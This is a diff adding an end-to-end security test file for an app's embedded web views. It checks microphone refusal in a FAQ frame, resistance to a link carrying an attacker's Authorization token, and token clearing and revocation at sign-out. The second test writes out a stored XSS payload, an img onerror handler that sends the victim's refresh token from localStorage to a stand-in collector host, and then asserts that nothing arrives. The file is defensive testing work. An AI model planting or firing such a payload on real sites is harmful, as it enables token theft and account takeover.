@@ -1,0 +1,162 @@
+// What the web views hand to pages in the browser: no microphone for the FAQ, no account for a
+// link that brings its own Authorization value, no token left in the learning portal's storage
+// after sign-out. The simulator's hostile page and collector stand for a site of nobody the app
+// trusts; it is served on "localhost", another origin than the app's "127.0.0.1".
+import assert from 'node:assert/strict';
+import { test } from 'node:test';
+
+import type { Frame, Page } from 'playwright-core';
+
+import { CLIENT_ID } from '../simulator/constants';
+import { call, signIn as signInFromNode } from '../simulator/test/helpers';
+
+import {
+  answerAlert,
+  poll,
+  runJourney,
+  signInAs,
+  storedRefreshToken,
+  until,
+  waitForHomeTab,
+  waitForText,
+  type Journey,
+} from './harness';
+
+/** The address as the app's callers pass it: the router and the view each decode it once. */
+function webViewPath(address: string): string {
+  return `/webview/${encodeURIComponent(encodeURIComponent(address))}`;
+}
+
+interface Collected {
+  host: string;
+  what: string;
+  data: string;
+}
+
+async function collected(journey: Journey): Promise<Collected[]> {
+  return (await journey.admin('collected')) as Collected[];
+}
+
+/** The frame of the guarded view once its address matches. */
+async function viewFrame(page: Page, matches: (url: string) => boolean): Promise<Frame> {
+  return poll('the web view frame', async () =>
+    page.frames().find((frame) => frame !== page.mainFrame() && matches(frame.url())),
+  );
+}
+
+const ASK_FOR_MICROPHONE = `navigator.mediaDevices.getUserMedia({ audio: true }).then(
+  (stream) => { stream.getTracks().forEach((track) => track.stop()); return 'granted'; },
+  (error) => error.name,
+)`;
+
+test('a FAQ page that asks for the microphone is refused, though the browser would grant it', async () => {
+  await runJourney(
+    'hostile-faq-microphone',
+    async (journey) => {
+      const { page } = journey;
+      await journey.context.grantPermissions(['microphone'], { origin: journey.origin });
+      await page.goto(journey.origin);
+      await signInAs(journey, 'staff');
+      await waitForHomeTab(page);
+      // The app's own page may: the refusal below is the frame's, not the browser's.
+      assert.equal(await page.evaluate(ASK_FOR_MICROPHONE), 'granted');
+
+      await page.goto(`${journey.origin}${webViewPath(`${journey.origin}/faq`)}`);
+      const faq = await viewFrame(page, (url) => url.endsWith('/faq'));
+      await faq.getByText('如何预约手术直播？').waitFor({ timeout: 20000 });
+      assert.equal(await faq.evaluate(ASK_FOR_MICROPHONE), 'NotAllowedError');
+      await journey.shot('faq-microphone-refused');
+    },
+    { chromiumArgs: ['--use-fake-device-for-media-stream', '--use-fake-ui-for-media-stream'] },
+  );
+});
+
+test('a link that brings its own Authorization value takes over no account', async () => {
+  await runJourney('hostile-authorization-link', async (journey) => {
+    const { page, simulator } = journey;
+    const collector = `${journey.origin.replace('127.0.0.1', 'localhost')}/hostile/collect`;
+    // The attacker's own account, signed in outside the browser: its hospital name carries markup
+    // that, written into a frame of the app's origin, would send the victim's refresh token away.
+    const attacker = await signInFromNode(simulator, 'external');
+    const payload = `<img src=x onerror=fetch('${collector}?what=stolen&data='+encodeURIComponent(parent.localStorage['insecure-web-fallback:refresh_token']))>`;
+    const updated = await call(
+      simulator,
+      attacker.accessToken,
+      'POST',
+      '/api/app/basic/user/profile/update',
+      { hospital: payload },
+    );
+    assert.equal(updated.status, 200);
+
+    await page.goto(journey.origin);
+    await signInAs(journey, 'staff');
+    await waitForHomeTab(page);
+    assert.ok(await storedRefreshToken(page));
+
+    const profileApi = `${journey.origin}/api/app/basic/user/profile`;
+    await page.goto(
+      `${journey.origin}${webViewPath(profileApi)}?authorizationToken=${encodeURIComponent(`Bearer ${attacker.accessToken}`)}`,
+    );
+    const answer = await viewFrame(page, (url) => url.startsWith(profileApi));
+    await answer.waitForLoadState('load');
+    // Anything the page sent would have left before this marker, sent after it had loaded.
+    await page.evaluate(
+      `fetch(${JSON.stringify(`${collector}?what=marker`)}, { mode: 'no-cors' })`,
+    );
+    await until('the marker at the collector', async () =>
+      (await collected(journey)).some((entry) => entry.what === 'marker'),
+    );
+    assert.deepEqual(
+      (await collected(journey)).filter((entry) => entry.what !== 'marker'),
+      [],
+    );
+    // The request went without the link's value, and its JSON answer shows as text.
+    await answer.getByText(/缺少访问令牌/).waitFor({ timeout: 20000 });
+    await journey.shot('profile-api-as-text');
+    // Still signed in: the stolen token would have been spent by the attacker's refresh otherwise.
+    assert.ok(await storedRefreshToken(page));
+  });
+});
+
+test("after sign-out the learning portal's storage holds no token, and the refresh token is revoked", async () => {
+  await runJourney('hostile-sign-out-storage', async (journey) => {
+    const { page } = journey;
+    await page.goto(journey.origin);
+    await signInAs(journey, 'staff');
+    await waitForHomeTab(page);
+    await page.goto(`${journey.origin}/webview/halvane-learning`);
+    const portal = await viewFrame(page, (url) => url.includes('/learning/sign-in'));
+    await portal.getByTestId('whoami').getByText(/^有效/).waitFor({ timeout: 20000 });
+    assert.match(String(await portal.evaluate(`localStorage.getItem('auth0')`)), /^Bearer ey/);
+    await journey.shot('learning-signed-in');
+
+    await page.goto(journey.origin);
+    await waitForHomeTab(page);
+    await page.getByRole('tab', { name: /我的/ }).first().click();
+    await waitForText(page, '退出登录');
+    await page.getByRole('button', { name: /退出登录/ }).click();
+    await answerAlert(page, '您确定退出登录状态？', '确定');
+    await waitForText(page, '欢迎使用');
+    await journey.shot('signed-out');
+
+    // The portal's pages share this origin's storage in the web build.
+    await until('the learning entries gone', async () =>
+      Boolean(
+        await page.evaluate(
+          `localStorage.getItem('auth0') === null && localStorage.getItem('embeddedInApp') === null`,
+        ),
+      ),
+    );
+    const revocations = await poll('the revocation request', async () => {
+      const requests = (await journey.admin('requests')) as { path: string; status: number }[];
+      const found = requests.filter(
+        (entry) => entry.path === `/${CLIENT_ID}/oidc/token/revocation`,
+      );
+      return found.length > 0 ? found : undefined;
+    });
+    assert.deepEqual(
+      revocations.map((entry) => entry.status),
+      [200],
+    );
+  });
+});
